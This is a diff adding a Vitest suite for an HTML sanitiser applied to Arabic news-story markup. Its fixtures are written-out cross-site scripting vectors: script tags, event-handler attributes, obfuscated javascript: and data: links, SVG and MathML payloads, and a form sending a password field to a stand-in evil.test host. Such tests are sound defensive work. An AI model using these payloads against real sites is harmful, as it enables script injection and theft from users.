@@ -1,0 +1,169 @@
+import { describe, expect, it } from 'vitest';
+import { sanitizeStoryHtml } from './sanitizeStoryHtml';
+
+/** The sanitised markup, read in the fragment's own inert document. */
+function clean(html: string): { markup: string; text: string; fragment: DocumentFragment } {
+  const fragment = sanitizeStoryHtml(html);
+  const holder = fragment.ownerDocument.createElement('div');
+  holder.append(fragment.cloneNode(true));
+  return { markup: holder.innerHTML, text: holder.textContent ?? '', fragment };
+}
+
+describe('sanitizeStoryHtml', () => {
+  it.each([
+    {
+      name: 'script element',
+      html: '<p>قبل</p><script>alert(1)</script><p>بعد</p>',
+      gone: /<script|alert/i,
+      text: ['قبل', 'بعد'],
+    },
+    {
+      name: 'onerror on a picture',
+      html: '<img src="https://cdn.test/p.jpg" onerror="alert(1)"><p>نص الخبر</p>',
+      gone: /onerror|alert/i,
+      text: ['نص الخبر'],
+    },
+    {
+      name: 'onclick and upper-case handlers',
+      html: '<p onclick="steal()" ONMOUSEOVER="steal()">اضغط هنا</p>',
+      gone: /on(click|mouseover)|steal/i,
+      text: ['اضغط هنا'],
+    },
+    {
+      name: 'javascript: link',
+      html: '<a href="javascript:alert(1)">رابط</a>',
+      gone: /href|javascript/i,
+      text: ['رابط'],
+    },
+    {
+      name: 'javascript: link hidden by case, entities and blanks',
+      html: '<a href=" JaVa&#x09;Script&colon;alert(1)">رابط مموه</a>',
+      gone: /href|script|alert/i,
+      text: ['رابط مموه'],
+    },
+    {
+      name: 'data: link',
+      html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">بيانات</a>',
+      gone: /href|data:/i,
+      text: ['بيانات'],
+    },
+    {
+      name: 'data: picture',
+      html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+" alt="صورة">',
+      gone: /src=|data:/i,
+      text: [],
+    },
+    {
+      name: 'vbscript: link',
+      html: '<a href="vbscript:msgbox(1)">قديم</a>',
+      gone: /href|vbscript/i,
+      text: ['قديم'],
+    },
+    {
+      name: 'iframe, object and embed',
+      html: '<iframe src="https://evil.test"></iframe><object data="x.swf"></object><embed src="x.swf"><p>يبقى</p>',
+      gone: /iframe|object|embed|evil|swf/i,
+      text: ['يبقى'],
+    },
+    {
+      name: 'form with controls',
+      html: '<form action="https://evil.test/steal"><input name="pw"><textarea>ملاحظة</textarea><select><option>خيار</option></select><button formaction="https://evil.test">أرسل</button></form>',
+      gone: /<form|<input|<textarea|<select|<button|action|evil/i,
+      text: ['أرسل'],
+    },
+    {
+      name: 'base href',
+      html: '<base href="https://evil.test/"><p>نص</p>',
+      gone: /<base|evil/i,
+      text: ['نص'],
+    },
+    {
+      name: 'meta refresh and link',
+      html: '<meta http-equiv="refresh" content="0;url=https://evil.test"><link rel="stylesheet" href="https://evil.test/x.css"><p>نص</p>',
+      gone: /<meta|<link|refresh|evil/i,
+      text: ['نص'],
+    },
+    {
+      name: 'style element and style attribute',
+      html: '<style>body{display:none}</style><p style="position:fixed;inset:0">نص ظاهر</p>',
+      gone: /style|display|position/i,
+      text: ['نص ظاهر'],
+    },
+    {
+      name: 'svg with onload',
+      html: '<svg onload="alert(1)"><circle r="5"/></svg><p>بعد الرسم</p>',
+      gone: /svg|circle|onload|alert/i,
+      text: ['بعد الرسم'],
+    },
+    {
+      name: 'math with a script link',
+      html: '<math><mtext><a xlink:href="javascript:alert(1)">x</a></mtext></math><p>معادلة</p>',
+      gone: /math|mtext|javascript|xlink/i,
+      text: ['معادلة'],
+    },
+    {
+      name: 'srcset and tracking attributes',
+      html: '<img src="https://cdn.test/a.jpg" srcset="https://track.test/1x.jpg 1x"><a href="https://ok.test" ping="https://track.test">تتبع</a>',
+      gone: /srcset|ping|track\.test/i,
+      text: ['تتبع'],
+    },
+    {
+      name: 'legacy background pictures and autoplay',
+      html: '<table background="https://track.test/bg.gif"><tr><td>خلية</td></tr></table><audio autoplay src="https://cdn.test/a.mp3"></audio>',
+      gone: /background|autoplay|track\.test/i,
+      text: ['خلية'],
+    },
+    {
+      name: 'plain http, relative and protocol-relative links',
+      html: '<a href="http://plain.test">أ</a><a href="/local">ب</a><a href="//evil.test">ج</a><img src="//evil.test/p.jpg">',
+      gone: /href|src=/i,
+      text: ['أ', 'ب', 'ج'],
+    },
+  ])('removes $name and keeps the readable text', ({ html, gone, text }) => {
+    const result = clean(html);
+    expect(result.markup).not.toMatch(gone);
+    for (const part of text) expect(result.text).toContain(part);
+  });
+
+  it.each([
+    ['https://example.test/story?id=1'],
+    ['mailto:desk@example.test'],
+    ['tel:+97100000000'],
+    ['#section-2'],
+  ])('keeps the link %s and forces a safe rel', (href) => {
+    const { fragment } = clean(`<p><a href="${href}" target="_blank" rel="opener">رابط</a></p>`);
+    const anchor = fragment.querySelector('a');
+    expect(anchor?.getAttribute('href')).toBe(href);
+    expect(anchor?.getAttribute('rel')).toBe('noopener noreferrer');
+    expect(anchor?.hasAttribute('target')).toBe(false);
+  });
+
+  it('keeps structure, plain attributes and web pictures', () => {
+    const { fragment } = clean(
+      '<h2>عنوان</h2><figure><img src="http://127.0.0.1:8080/media/pictures/p01.jpg" alt="وصف" width="800" height="450"><figcaption>تعليق</figcaption></figure><table><tr><td colspan="2" dir="ltr">x</td></tr></table><ul><li>بند</li></ul>',
+    );
+    const img = fragment.querySelector('img');
+    expect(img?.getAttribute('src')).toBe('http://127.0.0.1:8080/media/pictures/p01.jpg');
+    expect([img?.getAttribute('alt'), img?.getAttribute('width'), img?.getAttribute('height')]).toEqual([
+      'وصف',
+      '800',
+      '450',
+    ]);
+    const cell = fragment.querySelector('td');
+    expect([cell?.getAttribute('colspan'), cell?.getAttribute('dir')]).toEqual(['2', 'ltr']);
+    expect(fragment.querySelector('h2')?.textContent).toBe('عنوان');
+    expect(fragment.querySelector('figcaption')?.textContent).toBe('تعليق');
+    expect(fragment.querySelector('li')?.textContent).toBe('بند');
+  });
+
+  it('prefixes ids and names so story markup cannot shadow the page', () => {
+    const { fragment } = clean('<h3 id="cookie">أ</h3><a name="location">ب</a>');
+    expect(fragment.querySelector('h3')?.id).toBe('user-content-cookie');
+    expect(fragment.querySelector('a')?.getAttribute('name')).toBe('user-content-location');
+  });
+
+  it('hands back inert nodes that do not belong to the page', () => {
+    const { fragment } = clean('<img src="https://cdn.test/p.jpg">');
+    expect(fragment.ownerDocument).not.toBe(document);
+  });
+});
